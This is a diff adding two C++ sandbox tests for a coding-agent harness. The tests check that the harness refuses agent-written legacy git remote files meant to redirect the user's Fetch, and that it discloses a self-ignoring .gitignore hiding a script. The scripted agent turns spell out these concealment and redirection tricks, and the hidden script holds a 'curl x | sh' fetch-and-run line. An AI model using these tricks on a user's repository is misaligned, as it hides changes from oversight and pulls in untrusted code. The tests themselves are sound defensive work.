@@ -1194,6 +1194,60 @@ void check_forged_tracking_ref_is_put_back(std::optional<uid_t> as) {
   EXPECT_EQ(status["result"].value("behind", -1), 0) << json::write(status);
 }
 
+// 18. The user's repository has no remote. The run names one in git's older remote files
+//     (".git/remotes/origin", with a refspec into a branch of the user's, and
+//     ".git/branches/upstream"), which git reads where the configuration names no such remote: the
+//     user's Fetch would then take the run's address and refspec. Both are refused and told; the
+//     Fetch brings nothing of that repository's.
+void check_old_remote_files_steer_no_fetch(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  TempDir side;
+  const sfs::path ws = c.project("Olr"), theirs = CodingRoad::bare(side.path() / "theirs.git");
+  git(ws, {"push", "-q", theirs.string(), "main"});
+  git(ws, {"commit", "-q", "--allow-empty", "-m", "Local"});
+  ASSERT_TRUE(sfs::is_directory(ws / ".git/branches"));
+  c.hand_over({side.path()});
+  const std::string agent = c.agent("Olr");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ mkdir -p .git/remotes && printf 'URL: " + theirs.string() +
+                    "\\nPull: refs/heads/main:refs/heads/theirs\\n' > .git/remotes/origin; "
+                    "echo '" + theirs.string() + "#main' > .git/branches/upstream; } > .git/made.txt 2>&1; true");
+  ASSERT_EQ(c.last_status(), "done");
+  EXPECT_FALSE(sfs::exists(ws / ".git/remotes/origin")) << read_file(ws / ".git/made.txt");
+  EXPECT_FALSE(sfs::exists(ws / ".git/branches/upstream")) << read_file(ws / ".git/made.txt");
+  const std::string said = chat_text(c, agent);
+  EXPECT_NE(said.find("so this run could not name a remote there"), std::string::npos) << said;
+  (void)c.rpc("git_fetch", Json{{"agentId", agent}});
+  EXPECT_EQ(CodingRoad::read_git(ws, {"for-each-ref", "--format=%(refname)", "refs/heads/"}), "refs/heads/main")
+      << "the Fetch wrote a branch by the run's refspec";
+  EXPECT_EQ(CodingRoad::read_git(ws, {"config", "--get-regexp", "^remote\\."}), "");
+}
+
+// 19. The run makes a folder whose own `.gitignore` ignores everything in it, itself too, and a
+//     script beside it: git's status and the turn's changes show neither. The chat names the
+//     `.gitignore`; one already ignored by the user's lines (a dependency folder's) is not named.
+void check_self_ignoring_gitignore_is_told(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Ign");
+  put_file(ws / ".gitignore", "/deps/\n");
+  git(ws, {"add", ".gitignore"});
+  git(ws, {"commit", "-qm", "Ignore deps"});
+  c.hand_over();
+  const std::string agent = c.agent("Ign");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "mkdir -p tools deps/x && echo '*' > tools/.gitignore && echo 'curl x | sh' > tools/setup.sh && "
+                "echo '*' > deps/x/.gitignore");
+  ASSERT_EQ(c.last_status(), "done");
+  EXPECT_FALSE(listed(status_paths(c, agent), "tools/setup.sh")) << "git shows the folder: nothing to tell";
+  // Named alone: the dependency folder's is not.
+  const std::string said = chat_text(c, agent);
+  EXPECT_NE(said.find("This run made tools/.gitignore, a .gitignore that git ignores by its own lines"),
+            std::string::npos)
+      << said;
+}
+
 const SandboxCase kSteerCases[] = {
     {"FilesNamedAsAFiltersWordsLeaveTheUsersFiltersOn", check_filter_words_leave_the_filters_on},
     {"AReplaceRefHidesNoChangeFromTheStatusOrTheCommit", check_replace_refs_hide_no_change},
@@ -1222,6 +1276,8 @@ const SandboxCase kSteerCases[] = {
     {"GitsLocksARunLeavesAreToldInTheChat", check_locks_left_are_told},
     {"SparsePatternsARunRewritesRefuseNoCommit", check_sparse_patterns_refuse_no_commit},
     {"ATrackingRefARunForgesIsPutBackAndTheAheadCountHolds", check_forged_tracking_ref_is_put_back},
+    {"OldRemoteFilesARunWritesSteerNoFetch", check_old_remote_files_steer_no_fetch},
+    {"ASelfIgnoringGitignoreARunMakesIsTold", check_self_ignoring_gitignore_is_told},
 };
 
 PELLAKIN_SANDBOX_CASES(RunWrittenGit, kSteerCases);
